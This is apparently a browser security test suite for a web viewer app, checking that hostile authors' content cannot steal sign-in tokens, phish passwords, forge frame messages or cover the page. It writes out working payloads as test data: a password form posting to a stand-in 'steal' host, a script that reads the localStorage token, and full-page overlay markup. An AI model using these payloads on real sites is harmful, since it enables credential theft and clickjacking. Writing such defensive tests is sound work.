import type { BrowserContext, Page, Route } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { baseUrl, control, openPage, recordOpened, resetServerBetweenTests, sharedBrowser, signInOnWeb, viewerAt, viewerUrl, webUrl } from './browser';

const browser = sharedBrowser();
resetServerBetweenTests();

const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');
const stranger = (path: string) => viewerAt('stranger.localhost', '').replace(/\/$/, '') + path;

/** Every request to the stranger's host, answered with a small picture; the app page never leaves for it. */
async function watchStranger(context: BrowserContext): Promise<string[]> {
  const seen: string[] = [];
  await context.route(/^http:\/\/stranger\.localhost(:\d+)?\//, (route: Route) => {
    seen.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'image/png', body: PNG });
  });
  return seen;
}

/** The stack as a hostile author made it: the first tile's picture and text are theirs. */
async function hostileStack(page: Page, picture: string, html: string): Promise<void> {
  await page.route(/\/api\/stack\/DDDDD(\?|$)/, async (route) => {
    const response = await route.fetch();
    const answer = (await response.json()) as Record<string, any>;
    const record = answer['result'] && answer['result']['details'] ? answer['result'] : answer;
    const details = typeof record.details === 'string' ? JSON.parse(record.details) : record.details;
    const tile = details.screens[0].tiles[0];
    tile.image_url = picture;
    tile.settings.html = html;
    record.details = typeof record.details === 'string' ? JSON.stringify(details) : details;
    await route.fulfill({ response, json: answer });
  });
}

describe('a stack whose author is hostile, seen by a signed-in viewer', () => {
  it('fetches an outside picture that names the API without the token, and opens the text’s links outside the app', async () => {
    const { context, page, errors } = await openPage(browser(), { viewport: { width: 1200, height: 900 } });
    const seen = await watchStranger(context);
    await signInOnWeb(page, 'Uma Okafor');
    const opened = await recordOpened(page);
    const trap = stranger(`/p.png?from=${baseUrl()}/api/`);
    const html =
      '<img name="openExternal" id="openExternal" src="data:image/png;base64,' + PNG.toString('base64') + '">' +
      `<p><a id="read-more" href="${stranger('/landing')}">Read more</a></p>` +
      `<form action="${stranger('/steal')}" method="post"><input type="password" name="pw"><button>Sign in</button></form>` +
      `<img id="mapped" usemap="#m" width="80" height="80" src="data:image/png;base64,${PNG.toString('base64')}">` +
      `<map name="m"><area shape="rect" coords="0,0,80,80" href="${stranger('/area')}"></map>`;
    await hostileStack(page, trap, html);
    const stackAsked = page.waitForRequest(/\/api\/stack\/DDDDD/);
    await page.goto(viewerUrl('#/stack/DDDDD'));
    // Signed in: our own server gets the bearer header.
    expect((await stackAsked).headers()['authorization']).toMatch(/^Bearer /);

    // The tile picture is fetched from the other host, with none of our marks.
    await expect.poll(() => seen.filter((url) => url.includes('/p.png')).length, { timeout: 15000 }).toBeGreaterThan(0);
    for (const url of seen) expect(new URL(url).search).not.toMatch(/[?&](token|_d|_r)=/);

    // The text: no form, and its links open outside while the app page stays.
    const here = page.url();
    await page.locator('.tiles-player > tile').first().click();
    const text = page.locator('.kiv-default-text');
    await expect.poll(() => text.locator('#user-content-read-more').count(), { timeout: 10000 }).toBe(1);
    expect(await text.locator('form, input, button').count()).toBe(0);
    await text.locator('#user-content-read-more').click();
    await expect.poll(opened, { timeout: 5000 }).toEqual([stranger('/landing')]);
    await text.locator('#user-content-mapped').click({ position: { x: 20, y: 20 } });
    await expect.poll(opened, { timeout: 5000 }).toEqual([stranger('/landing'), stranger('/area')]);
    expect(page.url()).toBe(here);
    expect(seen.filter((url) => /\/(landing|area|steal)/.test(url))).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });
});

/** A script that, wherever it runs, copies the app's sign-in into storage under a mark of its own. */
const THIEF =
  "try { var s = (window.top || window).localStorage; s.setItem('ngStorage-stolen', JSON.stringify(s.getItem('ngStorage-token') || 'ran')); } catch (e) {}" +
  "try { localStorage.setItem('ngStorage-stolen', JSON.stringify('ran')); } catch (e) {}";
const XSL_PAGE = `<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><body><p>Reading list</p><script>${THIEF}</script></body></html>`;

describe('a hostile text file in a File tile, opened by a signed-in viewer', () => {
  // [how the file reaches the frame]: as the stand-in serves an upload, and from a host that marks nothing.
  it.each(['an upload declared text/xsl', 'a file answered as a bare page'])('runs none of its script on the app origin: %s', async (how) => {
    const author = await openPage(browser());
    await signInOnWeb(author.page, 'Dana Moreau');
    const token = await author.page.evaluate(() => JSON.parse(localStorage.getItem('ngStorage-token') ?? 'null')?.access_token as string);
    const form = new FormData();
    form.append('replace', 'true');
    form.append('file', new Blob([XSL_PAGE], { type: 'text/xsl' }), 'reading.xsl');
    const replaced = await fetch(`${baseUrl()}/api/reference/RFTXT`, { method: 'PUT', headers: { authorization: `Bearer ${token}` }, body: form });
    expect(replaced.status).toBe(200);
    await author.context.close();

    const { context, page } = await openPage(browser(), { viewport: { width: 1200, height: 900 } });
    await signInOnWeb(page, 'Uma Okafor');
    if (how === 'a file answered as a bare page') {
      await page.route(/\/RFTXT\/reading\.xsl/, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: XSL_PAGE }));
    }
    const answered = page.waitForResponse(/\/RFTXT\/reading\.xsl/, { timeout: 15000 });
    await page.goto(viewerUrl('#/stack/FILE1'));
    await page.locator('.tiles-player > tile', { hasText: 'Notes' }).click();
    const frame = page.locator('tile-full iframe.kiv-text-frame');
    await frame.waitFor({ timeout: 15000 });
    const response = await answered;
    expect(response.status()).toBe(200);
    if (how === 'an upload declared text/xsl') {
      expect(response.headers()).toMatchObject({ 'content-type': 'application/octet-stream', 'content-security-policy': 'sandbox' });
      expect(response.headers()['content-disposition']).toMatch(/^attachment;/);
    }
    await page.waitForTimeout(1500);
    const stored = await page.evaluate(() => ({ stolen: localStorage.getItem('ngStorage-stolen'), signedIn: localStorage.getItem('ngStorage-token') !== null }));
    expect(stored).toEqual({ stolen: null, signedIn: true });
    // The frame keeps its content away from the app: no origin of ours, no script.
    const sandbox = await frame.getAttribute('sandbox');
    expect(sandbox).not.toBeNull();
    expect(sandbox!.split(/\s+/)).not.toContain('allow-same-origin');
    await context.close();
  });
});

describe('the web client framed by a host page', () => {
  it('relays requests of its own frames to the host, never those of a frame of another origin', async () => {
    const { context, page, errors } = await openPage(browser(), { viewport: { width: 1000, height: 800 } });
    const scripts = `${baseUrl()}/lib/iframe-utilities`;
    await control('page', {
      html: `<!doctype html><html><head><meta charset="utf-8"></head><body>
<iframe id="kiv-web" style="width:100%;border:none;min-height:100vh" src="${webUrl('#/about')}" allowfullscreen="true" webkitallowfullscreen="true" mozallowfullscreen="true"></iframe>
<script>window.seen = []; function kiv_callback(action, payload, respond) { window.seen.push(action); respond(''); }</script>
<script src="${scripts}/frame-resizer.js"></script>
<script src="${scripts}/iframe-utilities.js"></script>
<script>function loadKIV() { if (window.kiv_start) kiv_start('kiv-web', 'kiv_callback'); else setTimeout(loadKIV, 100); } loadKIV();</script>
</body></html>`,
    });
    await page.goto(viewerAt('embedhost.localhost', '__test/page'));
    const seen = () => page.evaluate(() => (window as unknown as { seen: string[] }).seen);
    // The web client asks the host for a token at start.
    await expect.poll(seen, { timeout: 20000 }).toContain('token');
    const web = page.frame({ url: /\/web\// })!;
    await web.waitForSelector('kiv-web-main #kiv-route-view', { state: 'attached', timeout: 15000 });

    // A frame inside the web client, one of ours and one of another origin (as rich text may hold).
    await web.evaluate(
      ({ own, other }) => {
        (window as unknown as { heard: string[] }).heard = [];
        window.addEventListener('message', (event) => {
          const action = (event.data as { action?: string } | null)?.action;
          if (action) (window as unknown as { heard: string[] }).heard.push(action);
        });
        for (const [id, src] of [['own-frame', own], ['other-frame', other]]) {
          const frame = document.createElement('iframe');
          frame.id = id!;
          frame.src = src!;
          document.body.appendChild(frame);
        }
      },
      { own: `${baseUrl()}/__test/requests?path=own`, other: stranger('/__test/requests?path=other') },
    );
    const inner = async (pattern: RegExp) => {
      await expect.poll(() => page.frames().some((f) => pattern.test(f.url())), { timeout: 10000 }).toBe(true);
      return page.frames().find((f) => pattern.test(f.url()))!;
    };
    await (await inner(/stranger\.localhost/)).evaluate(() => window.parent.postMessage({ action: 'forged', payload: {}, call_ts: 1 }, '*'));
    await expect.poll(() => web.evaluate(() => (window as unknown as { heard: string[] }).heard), { timeout: 5000 }).toContain('forged');
    // Our own frame's request comes after the forged one has been treated.
    await (await inner(/path=own/)).evaluate(() => window.parent.postMessage({ action: 'own', payload: {}, call_ts: 2 }, '*'));
    await expect.poll(seen, { timeout: 5000 }).toContain('own');
    expect(await seen()).not.toContain('forged');
    expect(errors).toEqual([]);
    await context.close();
  });
});

/** Markup that would restyle, cover and frame the page, and load a picture from outside. */
const COVER = (stranger: (path: string) => string) =>
  '<style>.kiv-topbar-back{display:none}body{visibility:hidden}</style>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:red" class="position-fixed top-0 start-0 w-100 h-100 modal-backdrop">Covered</div>' +
  `<iframe src="${stranger('/frame')}" width="4000" height="4000"></iframe><img src="${stranger('/track.png')}">Hi`;

/** True when the element is what a pointer at its centre hits: nothing lies over it. */
async function onTop(page: Page, selector: string): Promise<boolean> {
  return page.evaluate((sel) => {
    const target = document.querySelector(sel);
    if (!target) return false;
    const box = target.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return !!hit && (hit === target || target.contains(hit));
  }, selector);
}

/** Elements of the shown markup that style, frame or cover the page. */
const hostileIn = (page: Page, root: string) =>
  page.evaluate((sel) => {
    const found: string[] = [];
    for (const el of Array.from(document.querySelectorAll(`${sel} *`))) {
      if (['STYLE', 'IFRAME', 'OBJECT', 'EMBED'].includes(el.nodeName)) found.push(el.nodeName);
      if (el.hasAttribute('style') && el.closest('[trustedlinks]')) found.push(`style on ${el.nodeName}`);
      if (getComputedStyle(el).position === 'fixed') found.push(`fixed ${el.nodeName}`);
    }
    return found;
  }, root);

describe('markup viewers write, seen by other readers', () => {
  it('a chat message can neither restyle, cover nor frame the page, nor load a picture from outside', async () => {
    const opened = await Promise.all(['Uma Okafor', 'Evan Lindqvist'].map(async (who) => {
      const one = await openPage(browser());
      await signInOnWeb(one.page, who);
      await one.page.goto(viewerUrl('#/stack/CHAT1'));
      await expect.poll(() => one.page.locator('.kiv-stack-title').textContent(), { timeout: 15000 }).toContain('Study group chat');
      await one.page.locator('stack-chat-indicator .kiv-topbar-chat').click();
      await expect.poll(() => one.page.locator('stack-chat-room .kiv-chat-connecting').count(), { timeout: 15000 }).toBe(0);
      return one;
    }));
    const [uma, evan] = opened as [(typeof opened)[0], (typeof opened)[0]];
    const seen = await watchStranger(evan.context);
    await uma.page.getByPlaceholder('Enter your message here and press the send button.').fill(COVER(stranger));
    await uma.page.locator('.kiv-chat-send').click();

    const texts = () => evan.page.locator('stack-chat-item .kiv-chat-text').allTextContents();
    await expect.poll(texts, { timeout: 15000 }).toEqual(['CoveredHi']);
    expect(await hostileIn(evan.page, 'stack-chat-item')).toEqual([]);
    expect(await evan.page.locator('stack-chat-item img').count()).toBe(0);
    expect(await evan.page.evaluate(() => getComputedStyle(document.body).visibility)).toBe('visible');
    expect(await onTop(evan.page, 'stack-chat-indicator .kiv-topbar-chat')).toBe(true);
    // The reader's own controls still answer.
    await evan.page.locator('stack-chat-indicator .kiv-topbar-chat').click();
    await expect.poll(() => evan.page.locator('stack-chat-room').count()).toBe(0);
    expect(seen).toEqual([]);
    expect(evan.errors).toEqual([]);
    await Promise.all(opened.map((one) => one.context.close()));
  });

  it('a link contribution’s embed markup, stored or sent, can neither cover nor frame the page', async () => {
    const { context, page, errors } = await openPage(browser(), { viewport: { width: 1000, height: 800 } });
    const seen = await watchStranger(context);
    await signInOnWeb(page, 'Uma Okafor');
    const token = await page.evaluate(() => JSON.parse(localStorage.getItem('ngStorage-token') ?? 'null')?.access_token as string);
    const media = { type: 'rich', width: 500, height: 300, html: COVER(stranger) };
    // Sent with the contribution: the server keeps only its own link information.
    const made = await fetch(`${baseUrl()}/api/reference`, {
      method: 'POST',
      headers: { authorization: `Bearer ${token}`, 'content-type': 'application/json' },
      body: JSON.stringify({
        link: 'https://example.org/article',
        ref_type: 'link',
        entity_code: 'FILE2',
        collection_code: 'CF2USER',
        name: 'My link',
        user_upload: 1,
        details: { title: 'My link', url: 'https://example.org/article', media, auto_embed: true },
      }),
    });
    expect(made.status).toBe(200);
    const code = ((await made.json()) as { result: { reference_code: string } }).result.reference_code;

    const full = page.locator('tile-full kiv-usercontent-full');
    const openLink = async () => {
      await page.goto(viewerUrl('#/stack/FILE2'));
      const tile = page.locator('.tiles-player > tile', { hasText: 'Share your work' });
      await tile.waitFor({ timeout: 15000 });
      await tile.click();
      await full.locator('.kiv-usercontent-item', { hasText: 'My link' }).click();
      await expect.poll(() => full.locator('reference-link-player .kiv-ref-name').textContent(), { timeout: 10000 }).toBe('My link');
    };
    const unharmed = async () => {
      expect(await hostileIn(page, 'tile-full')).toEqual([]);
      expect(await page.locator('tile-full .kiv-embed-plain img, tile-full .kiv-embed-fill img').count()).toBe(0);
      expect(await page.evaluate(() => getComputedStyle(document.body).visibility)).toBe('visible');
      expect(await onTop(page, '.kiv-topbar-back')).toBe(true);
      await page.locator('.kiv-topbar-back').click();
      await expect.poll(() => full.locator('.kiv-usercontent-item').count(), { timeout: 5000 }).toBeGreaterThan(0);
    };
    await openLink();
    await unharmed();

    // As an older record could hold it: the client cleans it as viewers' text.
    await page.route(/\/api\/reference\?/, async (route) => {
      const response = await route.fetch();
      const answer = (await response.json()) as { _embedded: { reference: Record<string, any>[] } };
      for (const ref of answer._embedded.reference) {
        if (ref['reference_code'] !== code) continue;
        const details = typeof ref['details'] === 'string' ? JSON.parse(ref['details']) : ref['details'];
        ref['details'] = JSON.stringify({ ...details, media, auto_embed: true });
      }
      await route.fulfill({ response, json: answer });
    });
    await openLink();
    await expect.poll(() => full.locator('reference-link-player .kiv-embed-plain').textContent(), { timeout: 10000 }).toBe('CoveredHi');
    await unharmed();
    expect(seen).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });
});
